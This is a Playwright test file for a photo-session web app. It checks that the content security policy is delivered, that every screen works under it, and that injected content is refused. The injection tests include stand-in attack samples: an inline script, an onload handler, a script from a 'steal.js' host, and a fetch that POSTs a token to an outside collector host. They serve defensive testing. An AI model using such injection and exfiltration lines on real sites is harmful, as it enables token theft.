import type { Locator, Page } from '@playwright/test';
import { expect, signIn, test, waitUntilIdle } from './fixtures';
import {
  draftsBanner,
  galleryFiles,
  pickFromGallery,
  saveButton,
  sceneTiles,
} from './fixtures/session-steps';

// The app runs under a content security policy (a meta tag in index.html, and the same rules as a
// header from the demo server). Every screen must work under it, and what it refuses must be
// reported, so a page that breaks because of it is noticed.

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  interface Window {
    policyViolations?: Violation[];
    injectedRan?: string[];
  }
}

/** Records every refusal of every page the test opens, from the first script on. */
async function watchViolations(page: Page): Promise<{ console: string[] }> {
  await page.addInitScript(() => {
    window.policyViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.policyViolations?.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
  const console: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error' && /Content Security Policy/i.test(message.text())) {
      console.push(message.text());
    }
  });
  return { console };
}

const violations = (page: Page) => page.evaluate(() => window.policyViolations ?? []);

/** Every picture in `scope` has arrived and been decoded. */
async function expectPicturesShown(scope: Locator) {
  const pictures = scope.locator('img');
  await expect(pictures.first()).toBeVisible();
  await expect
    .poll(() =>
      pictures.evaluateAll((images) =>
        images.every(
          (image) => (image as HTMLImageElement).complete && (image as HTMLImageElement).naturalWidth > 0,
        ),
      ),
    )
    .toBe(true);
}

async function openTab(page: Page, tab: 'session' | 'upload' | 'download' | 'account') {
  await page.locator(`#js-tabs ion-tab-button[tab="${tab}"]`).click();
  await expect(page).toHaveURL(new RegExp(`/tabs/${tab}$`));
  await waitUntilIdle(page);
}

test('the policy is delivered in the page and by the server, with no framing', async ({ page }) => {
  const answer = await page.goto('/login');
  const header = answer?.headers()['content-security-policy'] ?? '';
  expect(header).toContain("script-src 'self'");
  expect(header).toContain("frame-ancestors 'none'");
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(meta).toContain("script-src 'self'");
  expect(meta).not.toContain('unsafe-eval');
});

test('every screen works under the policy and nothing is refused', async ({ page }) => {
  const watched = await watchViolations(page);
  await signIn(page, 'gb');

  // Session: the camera overlay with its live picture and the shot under review, a gallery pick, a draft.
  await sceneTiles(page).nth(0).locator('ion-button').click();
  const overlay = page.locator('app-sd-camera-preview');
  await page.waitForFunction(() => {
    const video = document.querySelector('video');
    return !!video && video.videoWidth > 0 && !video.paused;
  });
  await expectPicturesShown(overlay.locator('.silhouette').locator('..'));
  await overlay.getByRole('button', { name: 'Take picture' }).click();
  await expectPicturesShown(overlay.locator('img.picture').locator('..'));
  await overlay.getByRole('button', { name: 'Yes' }).click();
  await expect(overlay).toHaveCount(0);
  await expect(sceneTiles(page).nth(0)).toContainText('Done');
  await pickFromGallery(page, galleryFiles('front.jpg'));
  await saveButton(page).click();
  await expect(draftsBanner(page)).toContainText('Unfinished drafts (1)');
  await draftsBanner(page).click();
  await expect(page.locator('app-drafts app-draft')).toHaveCount(1);

  // Uploaded albums and the review of one, with the backend's pictures.
  await openTab(page, 'upload');
  const uploaded = page.locator('app-uploaded-albums');
  await expect(uploaded.locator('.album-row').first()).toBeVisible();
  await uploaded.locator('.album-row').first().click();
  await expect(page).toHaveURL(/\/tabs\/upload\/\d+$/);
  await waitUntilIdle(page);
  await expectPicturesShown(page.locator('app-album-review .original-image'));

  // Downloads: the list, one album's modified images, the archive.
  await openTab(page, 'download');
  const downloads = page.locator('app-download-albums');
  await expect(downloads.locator('.album-row').first()).toBeVisible();
  await downloads.locator('.album-row').first().click();
  await expect(page).toHaveURL(/\/tabs\/download\/\d+$/);
  await waitUntilIdle(page);
  await expectPicturesShown(page.locator('app-album-download'));
  await openTab(page, 'download');
  await downloads.locator('.archive-button').click();
  await expect(page).toHaveURL(/\/tabs\/download\/archive$/);
  await expect(page.locator('app-archive ion-title')).toHaveText('ARCHIVE');

  // Account with statistics, settings, language, privacy.
  await openTab(page, 'account');
  await expect(page.locator('app-account [data-field="first_name"]')).toContainText('Emma');
  await expectPicturesShown(page.locator('app-account .layout-image').locator('..'));
  await page.locator('app-account ion-button.settings-button').click();
  await expect(page).toHaveURL(/\/settings$/);
  await page.locator('app-settings ion-item.change-language').click();
  await expect(page.locator('app-language ion-item')).toHaveCount(5);
  await page.goBack();
  await expect(page).toHaveURL(/\/settings$/);
  await page.locator('app-settings ion-item.privacy').click();
  await expect(page).toHaveURL(/\/tabs\/privacy$/);
  await expect(page.locator('app-privacy-policy .policy')).toBeVisible();
  await expectPicturesShown(page.locator('app-privacy-policy app-sd-settings'));

  // The page was styled by its stylesheet, not left bare.
  const primary = await page.evaluate(() =>
    getComputedStyle(document.body).getPropertyValue('--ion-color-primary'),
  );
  expect(primary.trim()).not.toBe('');

  expect(await violations(page)).toEqual([]);
  expect(watched.console).toEqual([]);
});

const injections: [string, string, (page: Page) => Promise<void>][] = [
  [
    'an inline script',
    'script-src-elem',
    (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.textContent = "(window.injectedRan ??= []).push('inline script')";
        document.body.append(script);
      }),
  ],
  [
    'an event handler attribute',
    'script-src-attr',
    (page) =>
      page.evaluate(() => {
        const holder = document.createElement('div');
        holder.innerHTML = `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="(window.injectedRan ??= []).push('handler')">`;
        document.body.append(holder);
      }),
  ],
  [
    'a script from another origin',
    'script-src-elem',
    (page) =>
      page.evaluate(() => {
        const script = document.createElement('script');
        script.src = 'https://scripts.elsewhere.example/steal.js';
        document.body.append(script);
      }),
  ],
  [
    'a call to another origin',
    'connect-src',
    (page) =>
      page.evaluate(() => {
        fetch('https://collect.elsewhere.example/', { method: 'POST', body: 'token' }).catch(() => undefined);
      }),
  ],
];

for (const [what, directive, inject] of injections) {
  test(`${what} is refused and reported`, async ({ page }) => {
    const watched = await watchViolations(page);
    await page.goto('/login');
    await expect(page.locator('#login-submit')).toBeVisible();

    await inject(page);
    await expect.poll(() => violations(page)).toContainEqual(expect.objectContaining({ directive }));
    await expect.poll(() => watched.console.length).toBeGreaterThan(0);
    expect(await page.evaluate(() => window.injectedRan ?? [])).toEqual([]);
  });
}
